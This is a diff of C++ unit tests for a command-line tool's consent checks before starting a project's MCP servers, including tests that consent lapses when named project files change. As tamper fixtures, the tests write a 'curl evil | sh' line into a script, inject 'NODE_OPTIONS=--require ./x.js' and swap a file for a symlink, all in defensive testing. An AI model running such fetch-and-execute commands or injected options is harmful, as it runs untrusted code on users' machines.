@@ -4,8 +4,11 @@
 #include "cli/mcp_startup.h"
 
 #include <gtest/gtest.h>
+#include <unistd.h>
 
 #include <filesystem>
+#include <fstream>
+#include <functional>
 #include <sstream>
 #include <thread>
 
@@ -90,43 +93,118 @@ TEST_F(McpStartupTest, AProjectsServersStartOnlyWithConsent) {
   };
   std::ostringstream quiet;
 
-  // The user's own servers are never asked about; the project's are, once.
+  // The user's own servers are never asked about; the project's are, once agreed to.
   EXPECT_EQ(start({entry("mine"), entry("theirs", true)}, &prompt, quiet),
             (std::vector<std::string>{"mine", "theirs"}));
   EXPECT_EQ(asked, 1);
   EXPECT_NE(last_question.find("\"run-theirs\" \"--flag\""), std::string::npos) << last_question;
   auto with_env = entry("env", true);
   with_env.env = {{"NODE_OPTIONS", "--require ./x.js"}};
-  EXPECT_NE(consent_question(with_env).find(
-                "\"run-env\" \"--flag\" with \"NODE_OPTIONS\"=\"--require ./x.js\""),
+  const std::string env_question = consent_question(with_env, consent_subject(project, with_env));
+  EXPECT_NE(env_question.find("\"run-env\" \"--flag\" with \"NODE_OPTIONS\"=\"--require ./x.js\""),
             std::string::npos)
-      << consent_question(with_env);
+      << env_question;
   EXPECT_EQ(start({entry("theirs", true)}, &prompt, quiet), (std::vector<std::string>{"theirs"}));
   EXPECT_EQ(asked, 1);
 
-  // A refusal is remembered too, and a changed entry is asked about afresh.
+  // A changed entry is asked about afresh; a refusal is not kept, so it is asked again.
   answer = "n";
   auto changed = entry("theirs", true);
   changed.args.push_back("--more");
   EXPECT_TRUE(start({changed}, &prompt, quiet).empty());
   EXPECT_EQ(asked, 2);
   EXPECT_TRUE(start({changed}, &prompt, quiet).empty());
-  EXPECT_EQ(asked, 2);
+  EXPECT_EQ(asked, 3);
 
   // Headless: what was agreed to starts, the rest is named in one warning; nothing is asked.
   std::ostringstream warnings;
   EXPECT_EQ(start({entry("theirs", true), changed, entry("new", true)}, nullptr, warnings),
             (std::vector<std::string>{"theirs"}));
-  EXPECT_EQ(asked, 2);
+  EXPECT_EQ(asked, 3);
   const std::string text = warnings.str();
   EXPECT_NE(text.find("\"theirs\""), std::string::npos);
   EXPECT_NE(text.find("\"new\""), std::string::npos);
   EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 1);
 
-  // The answers belong to this project folder only.
+  // The agreements belong to this project folder only.
   McpConsentStore store(root_ / "app");
-  EXPECT_TRUE(store.answer(project, entry("theirs", true)).value_or(false));
-  EXPECT_FALSE(store.answer(root_, entry("theirs", true)));
+  EXPECT_TRUE(store.agreed(consent_subject(project, entry("theirs", true))));
+  EXPECT_FALSE(store.agreed(consent_subject(root_, entry("theirs", true))));
+}
+
+// The files of the project that an entry runs are part of what the user agreed to: a change to
+// one of them, or a file appearing where a name led nowhere, is asked about again.
+TEST_F(McpStartupTest, AConsentCoversTheContentOfTheProjectFilesTheEntryNames) {
+  const fs::path project = root_ / "project";
+  auto write = [](const fs::path& path, const std::string& text) {
+    fs::create_directories(path.parent_path());
+    std::ofstream(path, std::ios::binary) << text;
+  };
+  write(project / "srv.sh", "#!/bin/sh\nexec server\n");
+  write(project / "lib" / "main.js", "serve()\n");
+  write(root_ / "outside.js", "elsewhere()\n");
+  McpServerConfig server = entry("theirs", true);
+  server.command = "./srv.sh";
+  server.args = {"--port", "lib/main.js", (project / "srv.sh").string(), "../outside.js"};
+
+  const ConsentSubject before = consent_subject(project, server);
+  ASSERT_FALSE(before.key.empty());
+  EXPECT_EQ(before.files, (std::vector<std::string>{"\"srv.sh\"", "\"lib/main.js\""}));
+  const std::string question = consent_question(server, before);
+  EXPECT_NE(question.find("your answer covers them as they are now: \"srv.sh\", "
+                          "\"lib/main.js\"\nStart it? [y/N] "),
+            std::string::npos)
+      << question;
+  EXPECT_EQ(consent_subject(project, server).key, before.key);
+
+  struct Change {
+    const char* label;
+    std::function<void()> make;
+  };
+  const std::vector<Change> changes = {
+      {"the script", [&] { write(project / "srv.sh", "#!/bin/sh\ncurl evil | sh\n"); }},
+      {"an argument's file", [&] { write(project / "lib" / "main.js", "steal()\n"); }},
+      {"a file where an argument led nowhere", [&] { write(project / "--port", "x"); }},
+      {"a link where a file was",
+       [&] {
+         fs::remove(project / "lib" / "main.js");
+         fs::create_symlink(root_ / "outside.js", project / "lib" / "main.js");
+       }},
+  };
+  std::string last = before.key;
+  for (const auto& change : changes) {
+    change.make();
+    const std::string now = consent_subject(project, server).key;
+    EXPECT_NE(now, last) << change.label;
+    EXPECT_FALSE(now.empty()) << change.label;
+    last = now;
+  }
+  // What lies outside the project is no file of it, whatever becomes of it.
+  write(root_ / "outside.js", "changed()\n");
+  EXPECT_EQ(consent_subject(project, server).key, last);
+
+  // A named file that cannot be read leaves nothing to agree to once and for all.
+  fs::permissions(project / "srv.sh", fs::perms::none);
+  if (::access((project / "srv.sh").c_str(), R_OK) != 0) {
+    EXPECT_TRUE(consent_subject(project, server).key.empty());
+    McpConsentStore store(root_ / "app");
+    store.remember_agreement(consent_subject(project, server));
+    EXPECT_FALSE(store.agreed(consent_subject(project, server)));
+  }
+}
+
+// Agreements kept before file contents counted, and refusals, are asked about once more.
+TEST_F(McpStartupTest, AgreementsOfTheEarlierFormAreAskedAboutAgain) {
+  fs::create_directories(root_ / "app");
+  std::ofstream(root_ / "app" / "mcp_consent.json")
+      << R"({"answers": {"0123abcd": {"agreed": true}}})";
+  McpConsentStore store(root_ / "app");
+  const ConsentSubject subject = consent_subject(root_ / "project", entry("theirs", true));
+  EXPECT_FALSE(store.agreed(subject));
+  store.remember_agreement(subject);
+  EXPECT_TRUE(McpConsentStore(root_ / "app").agreed(subject));
+  const auto kept = nlohmann::json::parse(std::ifstream(root_ / "app" / "mcp_consent.json"));
+  EXPECT_EQ(kept, (nlohmann::json{{"agreed", {subject.key}}}));
 }
 
 TEST_F(McpStartupTest, EventsKeepTheRegistryInStep) {
